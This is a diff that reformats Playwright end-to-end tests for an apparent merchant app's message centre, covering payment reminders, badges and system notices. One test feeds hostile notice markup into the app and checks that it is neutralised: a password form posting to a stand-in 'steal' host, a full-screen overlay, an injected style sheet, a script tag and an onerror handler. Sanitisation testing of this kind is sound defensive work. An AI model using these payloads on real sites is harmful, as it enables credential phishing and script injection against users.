@@ -36,9 +36,12 @@ async function openList(page: Page, row: Locator): Promise<WireMessage[]> {
   return (await (await reply).json()).data.records as WireMessage[]
 }
 
-const card = (page: Page, title: string) => page.locator('.message-card').filter({ has: page.getByRole('heading', { name: title, exact: true }) })
+const card = (page: Page, title: string) =>
+  page.locator('.message-card').filter({ has: page.getByRole('heading', { name: title, exact: true }) })
 
-test('a payment shows up in the trade reminders and on the badges, opens its bill, and "一键已读" clears the badges', async ({ page }) => {
+test('a payment shows up in the trade reminders and on the badges, opens its bill, and "一键已读" clears the badges', async ({
+  page,
+}) => {
   await signInAsDemoOwner(page)
   const bell = page.getByRole('button', { name: '消息中心' })
   const homeUnread = await badgeCount(bell)
@@ -72,7 +75,10 @@ test('a payment shows up in the trade reminders and on the badges, opens its bil
   await expect(page).toHaveURL(/\/pages\/account\/billDetail$/)
   expect((await asked).get('batchNo')).toBe(reminder.batchNo)
   // Opened as an income: the order panel, naming the order the reminder is about.
-  const orderNumber = page.locator('.bill-detail__row').filter({ has: page.getByText('订单编号', { exact: true }) }).locator('dd')
+  const orderNumber = page
+    .locator('.bill-detail__row')
+    .filter({ has: page.getByText('订单编号', { exact: true }) })
+    .locator('dd')
   await expect(orderNumber).toHaveText(reminder.orderId)
   await expect(page.locator('.bill-detail__amount')).toHaveText('12.5 元')
 
@@ -99,13 +105,18 @@ test.describe('system notice cards', () => {
     await expect(page.getByRole('region', { name: '开启推送通知' })).toHaveCount(0)
     const records = await openList(page, systemRow(page))
     await expect(page.locator('.page-bar__title:visible')).toHaveText('系统通知')
-    const field = (name: string) => JSON.parse(records.find((record) => record.title === name)!.content) as Record<string, string>
+    const field = (name: string) =>
+      JSON.parse(records.find((record) => record.title === name)!.content) as Record<string, string>
 
     const rejected = card(page, '微信认证被驳回')
-    await expect(rejected.locator('.message-card__text')).toHaveText('您的微信认证申请已被驳回，请根据提示提示修改后重新提交申请。')
+    await expect(rejected.locator('.message-card__text')).toHaveText(
+      '您的微信认证申请已被驳回，请根据提示提示修改后重新提交申请。',
+    )
     await expect(rejected.locator('.message-card__reason')).toHaveText(field('微信认证被驳回').rejectReason!)
     await expect(rejected.locator('.message-card__reason')).toHaveCSS('color', 'rgb(217, 0, 27)')
-    await expect(card(page, '进件申请被驳回').locator('.message-card__reason')).toHaveText(field('进件申请被驳回').auditOpinion!)
+    await expect(card(page, '进件申请被驳回').locator('.message-card__reason')).toHaveText(
+      field('进件申请被驳回').auditOpinion!,
+    )
 
     const signUrl = field('商户签约').signUrl!
     await card(page, '商户签约').click()
@@ -119,7 +130,9 @@ test.describe('system notice cards', () => {
     await card(page, '开户意愿确认').click()
     const picture = page.getByRole('img', { name: '认证二维码' })
     await expect(picture).toHaveAttribute('src', field('开户意愿确认').qrcodeUrl!)
-    await expect.poll(() => picture.evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth > 0)).toBe(true)
+    await expect
+      .poll(() => picture.evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth > 0))
+      .toBe(true)
     await page.locator('.van-popup').filter({ has: picture }).locator('.van-popup__close-icon').click()
 
     // Each screen opens without a status of its own: the WeChat one asks for the store's status, and
@@ -142,8 +155,16 @@ test.describe('system notice cards', () => {
 
 // What a hostile notice tries, its markup, and what of it would be left in the page had it got through.
 const HOSTILE: ReadonlyArray<readonly [string, string, string]> = [
-  ['a password form that posts elsewhere', '<form action="https://elsewhere.test/steal"><input type="password" name="pwd"><button>立即验证</button></form>', 'form, input, button'],
-  ['a cover over the whole screen', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">恭喜您中奖</div>', '[style*="fixed"], [style*="z-index"]'],
+  [
+    'a password form that posts elsewhere',
+    '<form action="https://elsewhere.test/steal"><input type="password" name="pwd"><button>立即验证</button></form>',
+    'form, input, button',
+  ],
+  [
+    'a cover over the whole screen',
+    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">恭喜您中奖</div>',
+    '[style*="fixed"], [style*="z-index"]',
+  ],
   ['a style sheet for other screens', '<style>.notice-row{visibility:hidden} body{background:#000}</style>', 'style'],
   ['a script', '<script>window.__zvHit = "script"</script>', 'script'],
   ['an event handler', '<img src="x" onerror="window.__zvHit = \'onerror\'">', '[onerror]'],
@@ -158,13 +179,18 @@ const HOSTILE: ReadonlyArray<readonly [string, string, string]> = [
 function backArrowOnTop(page: Page): Promise<boolean> {
   return page.locator('.page-bar__back:visible').evaluate((arrow) => {
     const box = arrow.getBoundingClientRect()
-    return document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)?.closest('.page-bar__back') === arrow
+    return (
+      document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2)?.closest('.page-bar__back') === arrow
+    )
   })
 }
 
 const pageBackground = (page: Page) => page.evaluate(() => getComputedStyle(document.body).backgroundColor)
 
-test('a hostile notice’s markup is shown harmless: nothing in it runs, submits, covers or restyles the app', async ({ page, baseURL }) => {
+test('a hostile notice’s markup is shown harmless: nothing in it runs, submits, covers or restyles the app', async ({
+  page,
+  baseURL,
+}) => {
   // Another site: its page for the web page screen and a picture of the notice.
   const elsewhere: string[] = []
   await page.route(/^https:\/\/([a-z]+\.)?elsewhere\.test\//, (route) => {
@@ -172,7 +198,10 @@ test('a hostile notice’s markup is shown harmless: nothing in it runs, submits
     elsewhere.push(url)
     return url.endsWith('.png')
       ? route.fulfill({ contentType: 'image/png', body: pngPhoto(7) })
-      : route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<!doctype html><title>外部页面</title><p>外部页面</p>' })
+      : route.fulfill({
+          contentType: 'text/html; charset=utf-8',
+          body: '<!doctype html><title>外部页面</title><p>外部页面</p>',
+        })
   })
   await signInAsDemoOwner(page)
   const background = await pageBackground(page)
@@ -198,7 +227,9 @@ test('a hostile notice’s markup is shown harmless: nothing in it runs, submits
   await expect(markup.getByText('安全提示正文')).toBeVisible()
   // A picture on another https host is shown as a web page would show it.
   const picture = markup.getByRole('img', { name: '活动图' })
-  await expect.poll(() => picture.evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth > 0)).toBe(true)
+  await expect
+    .poll(() => picture.evaluate((image: HTMLImageElement) => image.complete && image.naturalWidth > 0))
+    .toBe(true)
   for (const [what, , trace] of HOSTILE) await expect(markup.locator(trace), what).toHaveCount(0)
   expect(await backArrowOnTop(page)).toBe(true)
   expect(await pageBackground(page)).toBe(background)
